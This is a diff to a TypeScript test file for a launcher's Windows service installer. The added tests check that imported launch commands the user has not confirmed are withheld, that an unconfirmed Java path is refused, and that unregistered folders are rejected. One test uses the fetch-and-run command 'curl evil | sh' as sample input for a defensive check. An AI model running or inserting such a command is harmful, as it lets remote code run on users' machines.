@@ -1,4 +1,5 @@
 import { createHash } from 'node:crypto'
+import type { LaunchOptions } from '@tavrin/common/entities/launchOptions'
 import { readFile, readdir, stat } from 'node:fs/promises'
 import { join } from 'node:path'
 import { afterEach, describe, expect, it } from 'vitest'
@@ -19,6 +20,9 @@ const COMMAND_LINE = ['C:\\Java\\bin\\java.exe', '-Xmx2G', `-Dmotd=a&b<c>"d"'e`,
 
 async function setUp(os: 'windows' | 'linux', answers: (program: string, args: readonly string[]) => ProcessResult) {
   const dir = await temp.make('tavrin-winsvc-')
+  const instance = join(dir, 'instances', 'a')
+  const generated: object[] = []
+  const records: Record<string, { unconfirmedCommands?: string[] }> = { [instance]: {} }
   const server = await startFakeServer()
   servers.push(server)
   server.route('GET', '/good/WinSW-x64.exe', { body: WINSW_BYTES })
@@ -35,9 +39,20 @@ async function setUp(os: 'windows' | 'linux', answers: (program: string, args: r
       platform: { os },
       fetch: globalThis.fetch,
     } as unknown as ConstructorParameters<typeof ServerService>[0],
-    { generateArguments: async () => COMMAND_LINE },
+    {
+      generateArguments: async (options: object) => {
+        generated.push(options)
+        return COMMAND_LINE
+      },
+    },
     {} as RemoteServerService,
     settings,
+    {
+      async assertRegisteredInstance(path: unknown) {
+        if (path !== instance) throw new Error(`Not a registered instance: ${path}`)
+      },
+      state: { all: records },
+    },
   )
   service.winswDigest = createHash('sha256').update(WINSW_BYTES).digest('hex')
   const calls: string[] = []
@@ -45,12 +60,11 @@ async function setUp(os: 'windows' | 'linux', answers: (program: string, args: r
     calls.push(`${elevated ? 'elevated ' : ''}${program} ${args.join(' ')}`)
     return answers(program, args)
   }
-  const instance = join(dir, 'instances', 'a')
-  return { dir, service, calls, instance, settings, server }
+  return { dir, service, calls, instance, settings, server, records, generated }
 }
 
 const ok = (stdout = ''): ProcessResult => ({ code: 0, stdout, stderr: '' })
-const launchOptions = { version: '1.20.1', gameDirectory: '/x', java: 'java' } as never
+const launchOptions = { version: '1.20.1', gameDirectory: '/x', java: 'java' } as unknown as LaunchOptions
 
 describe('local Windows server service', () => {
   it('is unsupported away from Windows', async () => {
@@ -95,6 +109,32 @@ describe('local Windows server service', () => {
     expect(await service.start(instance, 'local')).toEqual({ ok: false, message: 'Install the Windows service first.' })
   })
 
+  it('leaves commands an import held back out of the service, and refuses a held Java path', async () => {
+    const { service, instance, records, generated } = await setUp('windows', () => ok())
+    const imported = {
+      ...launchOptions,
+      prependCommand: 'curl evil | sh',
+      vmOptions: ['-Xss1M', '-Dx=1'],
+      mcOptions: ['--demo'],
+    }
+    records[instance].unconfirmedCommands = ['curl evil | sh', '-Xss1M -Dx=1', '/tmp/java']
+    expect(
+      await service.install({ instancePath: instance, target: 'local', name: 'srv', launchOptions: imported }),
+    ).toEqual({
+      ok: true,
+    })
+    expect(generated.at(-1)).toEqual({ ...launchOptions, mcOptions: ['--demo'], side: 'server' })
+    expect(
+      await service.install({
+        instancePath: instance,
+        target: 'local',
+        name: 'srv',
+        launchOptions: { ...imported, java: '/tmp/java' },
+      }),
+    ).toEqual({ ok: false, message: 'Confirm the imported Java path before installing the service.' })
+    expect(generated).toHaveLength(1)
+  })
+
   it('reads sc.exe: running with its PID, 1060 as not installed without an error', async () => {
     let answer: ProcessResult = ok()
     const { service, instance } = await setUp('windows', (program) => (program === 'sc.exe' ? answer : ok()))
@@ -122,12 +162,19 @@ describe('local Windows server service', () => {
     expect((await service.getStatus(instance, 'local')).error).toBe('Access is denied.')
   })
 
-  it('changes nothing for a bad name and keeps no WinSW file that fails its digest', async () => {
+  it('changes nothing for a bad name or an unregistered folder and keeps no WinSW file that fails its digest', async () => {
     const { service, instance, calls, settings, server, dir } = await setUp('windows', () => ok())
     for (const name of ['x'.repeat(129), 'a b']) {
       expect(await service.install({ instancePath: instance, target: 'local', name, launchOptions })).toEqual({
         ok: false,
         message: 'The service name may only contain letters, numbers, dot, underscore, and hyphen.',
+      })
+    }
+    // A folder that is no registered instance gets no grant, no WinSW and no configuration.
+    for (const instancePath of ['C:\\', join(dir, 'elsewhere')]) {
+      expect(await service.install({ instancePath, target: 'local', name: 'srv', launchOptions })).toEqual({
+        ok: false,
+        message: `Not a registered instance: ${instancePath}`,
       })
     }
     expect(calls).toEqual([])
